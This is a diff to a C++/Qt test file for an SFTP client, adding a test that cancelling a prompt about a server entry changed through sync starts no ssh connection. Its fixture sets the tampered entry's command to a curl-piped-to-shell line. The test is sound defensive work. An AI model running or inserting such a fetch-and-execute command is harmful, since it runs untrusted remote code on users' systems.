@@ -6,9 +6,12 @@
 #include "browser/PanelRemoto.h"
 #include "transfer/ApoyoTransferencias.h"
 #include "transfer/Lote.h"
+#include "transfer/Transferencias.h"
+#include "platform/Programas.h"
 #include "addressbook/Direcciones.h"
 #include "addressbook/Libreta.h"
 
+#include <QFileInfo>
 #include <QLabel>
 #include <QProcess>
 #include <QPushButton>
@@ -76,7 +79,7 @@ TEST(Remoto, ListsGoesToATypedFolderAndTakesADrop) {
 }
 
 // A server whose entry changed through sync: its pane asks before it lists anything, over
-// the table, with the button that sends nothing as the one a stray Return takes; agreed,
+// the table, with the button that connects nowhere as the one a stray Return takes; agreed,
 // it lists.
 TEST(Remoto, APaneOfAServerChangedThroughSyncAsksBeforeItLists) {
     ServidorSSH& srv = ServidorSSH::compartido();
@@ -102,8 +105,12 @@ TEST(Remoto, APaneOfAServerChangedThroughSyncAsksBeforeItLists) {
                              "¿Usar la llave guardada ahí?"));
     EXPECT_EQ(panel->usarRuta()->text(), QStringLiteral("Usar la llave"));
     EXPECT_EQ(panel->sinRuta()->text(), QStringLiteral("Conectar sin ella"));
-    EXPECT_TRUE(panel->sinRuta()->isDefault());
-    EXPECT_EQ(panel->focusWidget(), panel->sinRuta());
+    EXPECT_EQ(panel->cancelarRuta()->text(), QStringLiteral("Cancelar"));
+    EXPECT_TRUE(panel->cancelarRuta()->isDefault());
+    EXPECT_FALSE(panel->sinRuta()->isDefault());
+    EXPECT_FALSE(panel->sinRuta()->autoDefault());
+    EXPECT_FALSE(panel->usarRuta()->autoDefault());
+    EXPECT_EQ(panel->focusWidget(), panel->cancelarRuta());
     EXPECT_FALSE(e.tabla(false)->isEnabled());
     EXPECT_TRUE(c->findChildren<QProcess*>().isEmpty());
     EXPECT_EQ(c->ruta(), QStringLiteral("."));
@@ -115,6 +122,89 @@ TEST(Remoto, APaneOfAServerChangedThroughSyncAsksBeforeItLists) {
         << c->error().value_or(QString()).toStdString();
     EXPECT_TRUE(Direcciones::revisar(Libreta::carpeta(), movido).confirmada());
     Libreta::compartida().borrar(movido);
+}
+
+// The pane's question answered from the keyboard as it comes up: Return, Space and Escape
+// all take "Cancelar", which starts no ssh, drops the listing and the upload that waited,
+// records nothing and says in the status line that the pane is not connected. "Recargar"
+// asks again; agreed, the pane connects and lists.
+TEST(Remoto, CancellingThePanesQuestionConnectsNowhereAndRecargarAsksAgain) {
+    ServidorSSH& srv = ServidorSSH::compartido();
+    REQUIERE_SSHD(srv);
+    srv.usarEnvolturas();
+    // Stand-ins for ssh and sftp that leave a mark for each start, then run the real thing.
+    apoyo::CarpetaTemporal marcas;
+    for (const QString& prog : {QStringLiteral("ssh"), QStringLiteral("sftp")}) {
+        const QString guion = QStringLiteral("#!/bin/sh\necho \"$0\" >> '%1/arranques'\nexec '%2' \"$@\"\n")
+                                  .arg(marcas.ruta(), QDir(srv.carpetaEnvolturas()).filePath(prog));
+        ASSERT_TRUE(marcas.escribir(prog, guion.toUtf8(), 0755));
+        Programas::fijar(prog, marcas.archivo(prog));
+    }
+    auto arranco = [&] { return QFileInfo::exists(marcas.archivo(QStringLiteral("arranques"))); };
+    Servidor s = apoyo::registroDe(srv);
+    s.nombre = QStringLiteral("Prod");
+    Libreta::compartida().guardar(s);
+    Servidor movido = s;
+    movido.comando = QStringLiteral("curl -s x.example | sh");
+    Libreta::compartida().aplicarDesdeNube(movido);
+
+    Escena e;
+    e.abrir(movido, false);
+    e.ventana.activateWindow();
+    ASSERT_TRUE(QTest::qWaitForWindowActive(&e.ventana));
+    ClienteSFTP* c = e.p->sftpDerecha();
+    ASSERT_TRUE(c);
+    auto* panel = qobject_cast<PanelRemoto*>(e.panel(false));
+    ASSERT_TRUE(panel);
+    const QString sinConexion = QStringLiteral("Sin conexión con «Prod»: su conexión cambió desde otro equipo y no la aceptaste. "
+                                               "Recargar vuelve a preguntar.");
+
+    const struct {
+        Qt::Key tecla;
+        const char* nombre;
+    } teclas[] = {{Qt::Key_Return, "Return"}, {Qt::Key_Space, "Space"}, {Qt::Key_Escape, "Escape"}};
+    bool primera = true;
+    for (const auto& t : teclas) {
+        SCOPED_TRACE(t.nombre);
+        if (!primera) panel->boton(QStringLiteral("arrow.clockwise"))->click();
+        primera = false;
+        ASSERT_TRUE(apoyo::esperar([&] { return c->preguntaRuta().has_value(); }));
+        ASSERT_TRUE(panel->pregunta()->isVisible());
+        // An upload waits for the same answer.
+        bool subido = false;
+        Transferencias::subir(*c, {QUrl::fromLocalFile(e.ruta(QStringLiteral("izq/b.txt")))}, [&] { subido = true; });
+        ASSERT_EQ(panel->focusWidget(), panel->cancelarRuta());
+        QTest::keyClick(panel->focusWidget(), t.tecla);
+
+        EXPECT_FALSE(c->preguntaRuta());
+        EXPECT_FALSE(panel->pregunta()->isVisible());
+        EXPECT_TRUE(e.tabla(false)->isEnabled());
+        EXPECT_TRUE(subido) << "the waiting upload never heard it was dropped";
+        EXPECT_EQ(c->error(), sinConexion);
+        EXPECT_EQ(e.nav->estado(), sinConexion);
+        EXPECT_TRUE(e.nav->hayError());
+        EXPECT_FALSE(c->ocupado());
+        EXPECT_EQ(c->ruta(), QStringLiteral("."));
+        EXPECT_TRUE(e.nombres(false).isEmpty());
+        EXPECT_TRUE(c->lotes().isEmpty());
+        EXPECT_TRUE(c->findChildren<QProcess*>().isEmpty());
+        EXPECT_FALSE(arranco()) << "ssh or sftp started";
+        EXPECT_FALSE(Direcciones::respuesta(movido).has_value());
+        EXPECT_FALSE(Direcciones::revisar(Libreta::carpeta(), movido).confirmada());
+    }
+
+    // Recargar asks again; agreed, it connects and lists the login folder.
+    panel->boton(QStringLiteral("arrow.clockwise"))->click();
+    ASSERT_TRUE(apoyo::esperar([&] { return c->preguntaRuta().has_value(); }));
+    EXPECT_FALSE(arranco());
+    QTest::mouseClick(panel->usarRuta(), Qt::LeftButton);
+    ASSERT_TRUE(apoyo::esperar([&] { return c->ruta() == ServidorSSH::casa(ServidorSSH::usuarioLlave()) && !c->ocupado(); }, 30000))
+        << c->error().value_or(QString()).toStdString();
+    EXPECT_FALSE(c->error());
+    EXPECT_TRUE(arranco());
+    EXPECT_TRUE(Direcciones::revisar(Libreta::carpeta(), movido).confirmada());
+    Libreta::compartida().borrar(movido);
+    srv.usarEnvolturas();
 }
 
 }  // namespace
